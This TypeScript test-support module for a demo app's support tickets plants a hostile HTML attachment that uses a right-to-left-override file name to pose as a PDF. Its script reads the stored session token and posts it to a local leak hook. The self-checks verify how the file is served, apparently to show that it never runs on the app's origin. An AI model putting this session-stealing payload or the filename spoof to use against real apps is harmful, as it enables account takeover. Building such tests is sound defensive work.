import assert from 'node:assert/strict';

import type { AreaContext } from '../../area';
import { isRecord } from '../../access';
import type { DemoResponse, Registrar } from '../../router';
import { api, call, checkedServer, signIn, type SelfCheck } from '../../self-check';
import { ticketView } from './routes';
import type { DemoAttachment, DemoSupportMessage, SupportData } from './seed';

// Test hooks for a hostile attachment: a web page typed text/html whose name hides its ending
// behind a right-to-left override ("hesabat\u202Efdp.html" draws as "hesabatlmth.pdf"). Its
// script reads the stored session and posts it to the leak hook, and leaves a marker in the
// page's storage, so a flow can prove that it never ran on the app's origin.

export const HOSTILE_FILE_NAME = 'hesabat\u202Efdp.html';
export const LEAK_MARKER_KEY = 'zorvi.demo.attachment-ran';
const SESSION_KEY = 'zorvi.mobile.session.v1';

const plain = (body: unknown, status = 200): DemoResponse => ({ status, body });

export function hostilePage(leakAddress: string): Buffer {
  const script = [
    'try {',
    `  var stolen = localStorage.getItem(${JSON.stringify(SESSION_KEY)});`,
    `  localStorage.setItem(${JSON.stringify(LEAK_MARKER_KEY)}, location.origin);`,
    `  fetch(${JSON.stringify(leakAddress)}, {`,
    "    method: 'POST',",
    "    headers: { 'Content-Type': 'application/json' },",
    '    body: JSON.stringify({ origin: location.origin, session: stolen }),',
    '  });',
    '} catch (error) {}',
  ].join('\n');
  return Buffer.from(
    `<!doctype html><html><head><title>Hesabat</title><script>${script}</script></head>` +
      '<body><p>Hesabat</p></body></html>',
    'utf8',
  );
}

export function hostileAttachmentHooks(hooks: Registrar, { data }: AreaContext<SupportData>) {
  hooks.post('/support/hostile-attachment', (req) => {
    const body = isRecord(req.body) ? req.body : {};
    const ticket = data().tickets.find((t) => t.id === body.ticketId);
    if (!ticket) return plain({ message: 'Müraciət tapılmadı.', code: 'NOT_FOUND' }, 404);
    const leakAddress = `http://${req.headers.host ?? '127.0.0.1'}/__demo/support/leak`;
    data().nextNumber += 1;
    const attachment: DemoAttachment = {
      id: `sa-${data().nextNumber}`,
      fileName: HOSTILE_FILE_NAME,
      mimeType: 'text/html',
      kind: 'FILE',
      bytes: hostilePage(leakAddress),
    };
    const message: DemoSupportMessage = {
      id: `sm-${data().nextNumber}`,
      senderType: 'AGENT',
      body: 'Hesabat əlavə olunub.',
      attachments: [attachment],
      createdAt: new Date().toISOString(),
      readAt: null,
    };
    ticket.messages.push(message);
    return plain({ ticket: ticketView(ticket), attachmentId: attachment.id });
  });
  hooks.post('/support/leak', (req) => {
    data().leaks.push(req.body ?? null);
    return plain({ ok: true });
  });
  hooks.get('/support/leaks', () => plain({ leaks: data().leaks }));
}

export const hostileAttachmentChecks: SelfCheck[] = [
  [
    'support: a hostile attachment is served as the page it is, and the leak hook records',
    async () => {
      const { accessToken: token } = await signIn('+994501000001');
      const added = await call('POST', '/__demo/support/hostile-attachment', {
        body: { ticketId: 'st-1002' },
      });
      assert.equal(added.status, 200, added.text);
      const { messages } = (await api('GET', '/support/tickets/st-1002/messages', { token })).json
        .data;
      const hostile = messages
        .flatMap((m: { attachments: { id: string }[] }) => m.attachments)
        .find((a: { id: string }) => a.id === added.json.attachmentId);
      assert.equal(hostile.fileName, HOSTILE_FILE_NAME);
      assert.equal(hostile.mimeType, 'text/html');
      const page = await fetch(`${checkedServer().url}${hostile.downloadUrl}`, {
        headers: { Authorization: `Bearer ${token}` },
      });
      assert.equal(page.headers.get('content-type'), 'text/html');
      assert.match(await page.text(), /localStorage\.getItem\("zorvi\.mobile\.session\.v1"\)/);
      assert.deepEqual((await call('GET', '/__demo/support/leaks')).json.leaks, []);
      await call('POST', '/__demo/support/leak', { body: { origin: 'x', session: null } });
      assert.deepEqual((await call('GET', '/__demo/support/leaks')).json.leaks, [
        { origin: 'x', session: null },
      ]);
    },
  ],
];
